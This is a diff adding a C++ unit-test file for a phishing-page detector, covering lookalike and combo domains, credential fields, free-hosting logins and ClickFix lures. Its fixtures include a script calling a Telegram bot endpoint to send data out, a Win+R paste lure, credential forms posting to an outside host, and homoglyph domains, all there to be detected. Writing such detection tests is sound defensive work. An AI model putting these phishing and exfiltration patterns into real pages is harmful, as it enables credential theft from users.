@@ -1,0 +1,327 @@
+#include <gtest/gtest.h>
+
+#include <set>
+#include <string>
+
+#include "analysis/brand_claims.h"
+#include "analysis/brand_data.h"
+#include "analysis/builder_data.h"
+#include "analysis/spoof.h"
+#include "analysis/spoof_host.h"
+#include "html/document.h"
+#include "page_helpers.h"
+
+namespace quorvel::analysis::testing {
+namespace {
+
+std::vector<std::string> signal_ids(const SpoofAssessment& s) {
+  std::vector<std::string> out;
+  for (const EvidenceItem& i : s.signals) out.emplace_back(i.id);
+  return out;
+}
+
+std::vector<int> signal_weights(const SpoofAssessment& s) {
+  std::vector<int> out;
+  for (const EvidenceItem& i : s.signals) out.push_back(i.weight);
+  return out;
+}
+
+struct SpoofCase {
+  std::string name;
+  Page page;
+  std::vector<std::string> ids;  // in sorted order
+  std::vector<int> weights;
+  uint8_t level;
+  uint8_t score;
+  std::optional<std::string> brand = std::nullopt;
+};
+void PrintTo(const SpoofCase& c, std::ostream* os) { *os << c.name; }
+
+class Impersonation : public ::testing::TestWithParam<SpoofCase> {};
+
+TEST_P(Impersonation, SignalsLevelScoreAndBrand) {
+  const SpoofCase& c = GetParam();
+  SpoofAssessment s = analyze(c.page).spoof;
+  EXPECT_EQ(signal_ids(s), c.ids);
+  EXPECT_EQ(signal_weights(s), c.weights);
+  EXPECT_EQ(s.level, c.level);
+  EXPECT_EQ(s.score, c.score);
+  EXPECT_EQ(s.warn, c.level == 2);
+  EXPECT_EQ(s.brand, c.brand);
+  for (const EvidenceItem& i : s.signals) {
+    EXPECT_EQ(i.category, EvidenceCategory::impersonation);
+    EXPECT_FALSE(i.builder);
+  }
+}
+
+const std::string kPassword = "<form><input type=\"password\" name=\"pw\"></form>";
+std::string words(int n) {
+  std::string out;
+  for (int i = 0; i < n; ++i) out += "word ";
+  return out;
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    WorkedValues, Impersonation,
+    ::testing::Values(
+        SpoofCase{"lookalike on another domain with a password",
+                  {doc("", kPassword), "https://paypal.shop/signin"},
+                  {"lookalike_domain", "credential_fields"}, {40, 5}, 2, 95, "PayPal"},
+        SpoofCase{"exfiltration endpoint alone",
+                  {doc("<script>fetch('https://api.telegram.org/bot123:abc/sendMessage')</script>", "")},
+                  {"exfil"}, {45}, 1, 68},
+        SpoofCase{"exfiltration with a password is high",
+                  {doc("<script>fetch('https://api.telegram.org/bot123:abc/sendMessage')</script>", kPassword)},
+                  {"exfil", "credential_fields"}, {45, 5}, 2, 95},
+        SpoofCase{"seed phrase with its credential field",
+                  {doc("", "<input name=\"mnemonic\">")}, {"seed_phrase", "credential_fields"}, {25, 5}, 1, 55},
+        SpoofCase{"credential field and a form posting elsewhere",
+                  {doc("", "<form action=\"https://collect.example.net/p\"><input type=password></form>")},
+                  {"cross_origin_form", "credential_fields"}, {10, 5}, 0, 30},
+        SpoofCase{"brand claimed without credentials", {doc("<title>PayPal</title>", "")}, {"brand_mismatch"}, {8},
+                  0, 18},
+        SpoofCase{"own domain naming another brand",
+                  {doc("<title>Sign in to Microsoft</title>", kPassword), "https://accounts.google.com/"},
+                  {"credential_fields"}, {5}, 0, 12},
+        SpoofCase{"sign-in form on free hosting",
+                  {doc("", kPassword), "https://harbor-notes.netlify.app/"},
+                  {"free_host_login", "credential_fields"}, {15, 5}, 0, 30},
+        SpoofCase{"free hosting with a risky word",
+                  {doc("", kPassword), "https://login-portal.netlify.app/"},
+                  {"free_host_login", "risky_subdomain", "credential_fields"}, {15, 10, 5}, 1, 55},
+        SpoofCase{"free hosting with a brand in the title",
+                  {doc("<title>PayPal</title>", kPassword), "https://harbor-notes.netlify.app/"},
+                  {"brand_mismatch", "free_host_login", "credential_fields"}, {25, 15, 5}, 2, 95, "PayPal"},
+        SpoofCase{"brand only in the body claims nothing", {doc("", "<p>Pay with PayPal or paypal today</p>")}, {},
+                  {}, 0, 0},
+        SpoofCase{"captcha on an almost empty free-hosting page",
+                  {doc("<script src=\"https://www.google.com/recaptcha/api.js\"></script>", words(59)),
+                   "https://a-site.pages.dev/"},
+                  {"captcha_gate"}, {10}, 1, 55},
+        SpoofCase{"captcha with sixty words", {doc("<script src=\"https://js.hcaptcha.com/1/api.js\"></script>", words(60)),
+                                               "https://a-site.pages.dev/"},
+                  {}, {}, 0, 0},
+        SpoofCase{"captcha off free hosting",
+                  {doc("<script src=\"https://www.google.com/recaptcha/api.js\"></script>", words(3))}, {}, {}, 0, 0},
+        SpoofCase{"run dialog and paste without verification",
+                  {doc("", "<p>Press Win+R and paste the line</p>")}, {}, {}, 0, 0},
+        SpoofCase{"clickfix", {doc("", "<p>Press Win+R, paste the line and press Enter to verify you are human</p>")},
+                  {"clickfix"}, {60}, 2, 95},
+        SpoofCase{"hidden password is no field", {doc("", "<input type=hidden name=password>")}, {}, {}, 0, 0},
+        SpoofCase{"lookalike and a different claimed brand",
+                  {doc("<title>Netflix</title>", kPassword), "https://paypal.shop/"},
+                  {"lookalike_domain", "brand_mismatch", "credential_fields"}, {40, 25, 5}, 2, 95, "PayPal"},
+        SpoofCase{"combo domain with credentials",
+                  {doc("", kPassword), "https://paypal-secure.com/"},
+                  {"combo_domain", "risky_subdomain", "credential_fields"}, {20, 10, 5}, 1, 58, "PayPal"}),
+    [](const auto& info) {
+      std::string out;
+      for (char ch : info.param.name) out += std::isalnum(static_cast<unsigned char>(ch)) ? ch : '_';
+      return out;
+    });
+
+SpoofAssessment assess(const std::string& html, const std::string& url = "https://example.org/") {
+  auto d = html::Document::parse(html);
+  EXPECT_TRUE(d.has_value());
+  return assess_impersonation(url, *d, "", "", 100);
+}
+
+TEST(Impersonation, FieldClassesAndDetails) {
+  SpoofAssessment s = assess(doc("", "<input placeholder=\"Enter OTP\"><input autocomplete=\"cc-number\">"
+                                     "<textarea name=\"mnemonic\"></textarea><input type=\"PASSWORD\">"
+                                     "<input type=checkbox name=password><input name=\"q\">"));
+  EXPECT_EQ(s.password_fields, 1u);
+  EXPECT_EQ(s.one_time_code_fields, 1u);
+  EXPECT_EQ(s.card_fields, 1u);
+  EXPECT_EQ(s.seed_fields, 1u);
+  ASSERT_FALSE(s.signals.empty());
+  const EvidenceItem& cred = s.signals.back();
+  EXPECT_EQ(cred.id, "credential_fields");
+  EXPECT_EQ(cred.label, "Asks for a password, one-time code, card details, wallet recovery phrase");
+}
+
+TEST(Impersonation, SensitiveFormsPostingElsewhere) {
+  const std::string pw = "<input type=password>";
+  SpoofAssessment s = assess(doc("", "<form action=\"/login\">" + pw + "</form>"
+                                     "<form action=\"https://auth.shop.example.org/x\">" + pw + "</form>"
+                                     "<form action=\"https://Collect.Example.NET/a\">" + pw + "</form>"
+                                     "<form action=\"https://collect.example.net/b\"><input autocomplete=cc-exp></form>"
+                                     "<form action=\"https://other.example.com/\"><input name=q></form>"),
+                             "https://www.shop.example.org/");
+  EXPECT_EQ(s.cross_origin_forms, 1u);
+  ASSERT_EQ(s.signals.front().id, "cross_origin_form");
+  EXPECT_EQ(s.signals.front().detail, "collect.example.net");
+}
+
+// The lookalike and combo examples of the host analysis.
+TEST(SpoofHost, LookalikeAndComboExamples) {
+  struct Case {
+    std::string url;
+    std::optional<LookalikeKind> lookalike;
+    std::optional<ComboPlace> combo;
+    std::vector<std::string_view> risky;
+    std::string brand = "paypal";
+  };
+  const Case cases[] = {
+      // A digit for a letter: UTS #39 maps "1" to "l", so the skeletons agree before the letter distance is
+      // looked at.
+      {"https://paypa1.com/", LookalikeKind::lookalike_characters, std::nullopt, {}},
+      {"https://paypall.com/", LookalikeKind::one_letter_off, std::nullopt, {}},
+      {"https://paypl.com/", LookalikeKind::one_letter_off, std::nullopt, {}},
+      {"https://paypal.fr/", LookalikeKind::country_domain, std::nullopt, {}},
+      {"https://paypal.shop./", LookalikeKind::other_domain, std::nullopt, {}},
+      {"https://xn--pypal-4ve.com/", LookalikeKind::lookalike_characters, std::nullopt, {}},  // Cyrillic a
+      {"https://paypal-secure.com/", std::nullopt, ComboPlace::in_domain_name, {"secure"}},
+      {"https://securepaypal.com/", std::nullopt, ComboPlace::in_domain_name, {}},
+      {"https://paypal-login.netlify.app/", std::nullopt, ComboPlace::in_domain_name, {"login"}},
+      {"https://paypal.login-check.com/", std::nullopt, ComboPlace::in_subdomain, {"login"}},
+      {"https://hsbc.secure-bank.com/", std::nullopt, ComboPlace::in_subdomain, {"secure"}, "hsbc"},
+      {"https://hsbcsecure.com/", std::nullopt, std::nullopt, {}},  // a token under 5 bytes stays out of names
+      {"https://oktaa.com/", std::nullopt, std::nullopt, {}},      // "okta" is too short to be one letter off
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.url);
+    SpoofHost h = analyze_spoof_host(c.url);
+    EXPECT_EQ(h.official_brand, nullptr);
+    ASSERT_EQ(h.lookalike.has_value(), c.lookalike.has_value());
+    if (c.lookalike) {
+      EXPECT_EQ(h.lookalike->kind, *c.lookalike);
+      EXPECT_EQ(h.lookalike->brand->key, c.brand);
+    }
+    ASSERT_EQ(h.combo.has_value(), c.combo.has_value());
+    if (c.combo) {
+      EXPECT_EQ(h.combo->place, *c.combo);
+      EXPECT_EQ(h.combo->brand->key, c.brand);
+    }
+    EXPECT_EQ(h.risky_words, c.risky);
+  }
+  SpoofHost cyrillic = analyze_spoof_host("https://xn--pypal-4ve.com/");
+  EXPECT_EQ(cyrillic.display_host, "p\u0430ypal.com");
+  SpoofHost free = analyze_spoof_host("https://paypal-login.netlify.app/");
+  EXPECT_EQ(free.free_hosting_suffix, ".netlify.app");
+  EXPECT_EQ(free.registrable_domain, "paypal-login.netlify.app");
+}
+
+TEST(SpoofHost, OwnDomainsSingleLabelsAndBuilders) {
+  // Any subdomain of an own domain silences the lookalike, combo and risky-word checks.
+  SpoofHost own = analyze_spoof_host("https://secure-login.paypal.com./x");
+  ASSERT_NE(own.official_brand, nullptr);
+  EXPECT_EQ(own.official_brand->key, "paypal");
+  EXPECT_FALSE(own.lookalike || own.combo);
+  EXPECT_TRUE(own.risky_words.empty());
+  SpoofHost single = analyze_spoof_host("http://paypal/");
+  EXPECT_FALSE(single.lookalike || single.combo || single.registrable_domain);
+  SpoofHost builder = analyze_spoof_host("https://paypal-login.lovable.app/");
+  EXPECT_EQ(builder.builder, "Lovable");
+  EXPECT_EQ(analyze_spoof_host("not a url").host, "");
+}
+
+TEST(SpoofHost, OptimalStringAlignment) {
+  EXPECT_EQ(osa_distance("paypal", "paypla"), 1u);  // one transposition
+  EXPECT_EQ(osa_distance("ca", "abc"), 3u);         // no substring edited twice
+  EXPECT_EQ(osa_distance("", "abc"), 3u);
+  EXPECT_EQ(osa_distance("p\u0430ypal", "paypal"), 1u);  // scalar values, not bytes
+}
+
+// An own domain silences every address check, so no brand may own a domain under which users publish
+// their own pages: no free-hosting or builder-hosting suffix, no user-content or storage domain.
+TEST(BrandData, OwnDomainsNeverCoverUserContent) {
+  std::vector<std::string> shared;
+  for (std::string_view s : free_hosting_suffixes()) shared.emplace_back(s.substr(1));
+  for (const BuilderHostRow& r : builder_host_rows()) shared.emplace_back(r.suffix.substr(1));
+  for (std::string_view s : shared_host_suffixes()) shared.emplace_back(s.substr(s.starts_with('.') ? 1 : 0));
+  for (const char* s : {"googleusercontent.com", "googleapis.com", "blogspot.com", "appspot.com",
+                        "dropboxusercontent.com", "myshopify.com", "amazonaws.com", "sharepoint.com",
+                        "windows.net", "azureedge.net", "cloudfront.net", "github.io", "githubusercontent.com",
+                        "gitlab.io", "wixsite.com", "sites.google.com", "forms.gle", "docs.google.com",
+                        "translate.goog", "1drv.ms", "onedrive.live.com", "storage.googleapis.com"}) {
+    if (std::string_view(s) != "sites.google.com" && std::string_view(s) != "docs.google.com" &&
+        std::string_view(s) != "onedrive.live.com")
+      shared.emplace_back(s);
+  }
+  for (const BrandRecord& b : brand_table()) {
+    for (std::string_view d : b.domains) {
+      for (const std::string& s : shared) {
+        SCOPED_TRACE(std::string(b.key) + " " + std::string(d) + " " + s);
+        EXPECT_NE(d, s);
+        EXPECT_FALSE(s.ends_with("." + std::string(d)));  // a shared domain under an own domain
+        EXPECT_FALSE(std::string(d).ends_with("." + s));  // an own domain under a shared one
+      }
+      EXPECT_EQ(official_brand_for_host(std::string(d)) != nullptr, true);
+      EXPECT_FALSE(free_hosting_suffix_for_host(d).has_value()) << d;
+    }
+  }
+}
+
+TEST(BrandData, TableShape) {
+  const auto brands = brand_table();
+  ASSERT_EQ(brands.size(), 71u);
+  const std::size_t domain_counts[] = {20, 14, 5, 4, 26, 3, 6, 2, 3, 3, 4, 2, 1, 4, 3, 2, 2, 4, 2, 1, 1, 1, 3, 3,
+                                       4,  1,  2, 2, 14, 2, 3, 1, 6, 2, 3, 3, 2, 1, 2, 1, 1, 1, 1, 2, 1, 1, 3, 3,
+                                       2,  3,  1, 1, 2, 4, 3, 5, 1, 1, 3, 2, 4, 1, 1, 2, 2, 3, 3, 1, 3, 1, 1};
+  std::set<std::string_view> keys;
+  for (std::size_t i = 0; i < brands.size(); ++i) {
+    SCOPED_TRACE(brands[i].key);
+    EXPECT_EQ(brands[i].domains.size(), domain_counts[i]);
+    EXPECT_TRUE(keys.insert(brands[i].key).second);
+    EXPECT_FALSE(brands[i].words.empty());
+    EXPECT_FALSE(brands[i].host_tokens.empty());
+    for (std::string_view d : brands[i].domains) EXPECT_EQ(std::count(d.begin(), d.end(), '.') >= 1, true) << d;
+  }
+  EXPECT_EQ(brands[24].domains[1], "aol.com");  // Yahoo also owns AOL's main domain
+  EXPECT_EQ(free_hosting_suffixes().size(), 47u);
+  EXPECT_EQ(risky_host_words().size(), 36u);
+  std::set<std::string_view> suffixes(free_hosting_suffixes().begin(), free_hosting_suffixes().end());
+  EXPECT_EQ(suffixes.size(), 47u);
+  for (std::string_view s : free_hosting_suffixes()) EXPECT_TRUE(s.starts_with('.')) << s;
+  EXPECT_EQ(run_dialog_phrases()[7], "\xE2\x8A\x9E win");
+}
+
+html::Document parse(const std::string& html) {
+  auto d = html::Document::parse(html);
+  EXPECT_TRUE(d.has_value());
+  return std::move(*d);
+}
+
+std::string claimed(const std::string& html, std::string_view site = "example.org") {
+  html::Document d = parse(html);
+  const BrandRecord* b = claimed_brand(d, site);
+  return b ? std::string(b->key) : "";
+}
+
+TEST(BrandClaims, MentionsAndChoice) {
+  EXPECT_EQ(count_brand_mentions("sign in with google\n", "google"), 0u);
+  EXPECT_EQ(count_brand_mentions("forthwith google\n", "google"), 0u);  // no word boundary of its own
+  EXPECT_EQ(count_brand_mentions("pay via\u00a0 paypal", "paypal"), 0u);
+  EXPECT_EQ(count_brand_mentions("paypalobjects mypaypal", "paypal"), 0u);
+  EXPECT_EQ(count_brand_mentions("paypal. paypal!", "paypal"), 2u);
+  EXPECT_EQ(claimed(doc("<title>Sign in with Google</title>", "")), "");
+  EXPECT_EQ(claimed(doc("<title>Google Account</title>", "")), "google");
+  EXPECT_EQ(claimed(doc("<title>Microsoft and Yahoo</title>", "")), "yahoo");  // tie: the later row
+  EXPECT_EQ(claimed(doc("", "<form>PayPal <b>PayPal</b></form>")), "paypal");  // form text twice
+  EXPECT_EQ(claimed(doc("", "<form>PayPal</form>")), "");                    // once is not enough
+  EXPECT_EQ(claimed(doc("", "<h1>Netflix <svg><title>PayPal</title></svg></h1>")), "netflix");
+  EXPECT_EQ(claimed(doc("<meta property=\"og:site_name\" content=\"Dropbox\">", "")), "dropbox");
+  EXPECT_EQ(claimed(doc("<title>Booking</title>", "")), "");  // the word is the domain-style name
+}
+
+TEST(BrandClaims, Logos) {
+  // A partner strip links away; a logo linking home counts.
+  EXPECT_EQ(claimed(doc("", "<a href=\"https://www.paypal.com/\"><img class=\"logo\" alt=\"PayPal\"></a>")), "");
+  EXPECT_EQ(claimed(doc("", "<a href=\"https://shop.example.org/\"><img class=\"logo\" alt=\"PayPal\"></a>")),
+            "paypal");
+  EXPECT_EQ(claimed(doc("", "<a href=\"/\"><img src=\"/img/logo.svg\" alt=\"PayPal\"></a>")), "paypal");
+  // Payment badges are no claims.
+  EXPECT_EQ(claimed(doc("", "<div class=\"payment-icons\"><span><img src=\"/paypal-logo.png\" alt=\"PayPal\"></span></div>")),
+            "");
+  EXPECT_EQ(claimed(doc("", "<svg id=\"pi-paypal\" class=\"logo\"><title>PayPal</title></svg>")), "");
+  // Three logos: only those in a header, nav or form count.
+  const std::string three = "<header><img class=\"logo\" alt=\"Netflix\"></header><img class=\"logo\" alt=\"PayPal\">"
+                            "<img class=\"logo\" alt=\"PayPal\">";
+  EXPECT_EQ(claimed(doc("", three)), "netflix");
+  EXPECT_EQ(claimed(doc("", "<img class=\"logo\" alt=\"PayPal\"><div class=\"site-logo\"><img alt=\"PayPal\"></div>")),
+            "paypal");
+}
+
+}  // namespace
+}  // namespace quorvel::analysis::testing
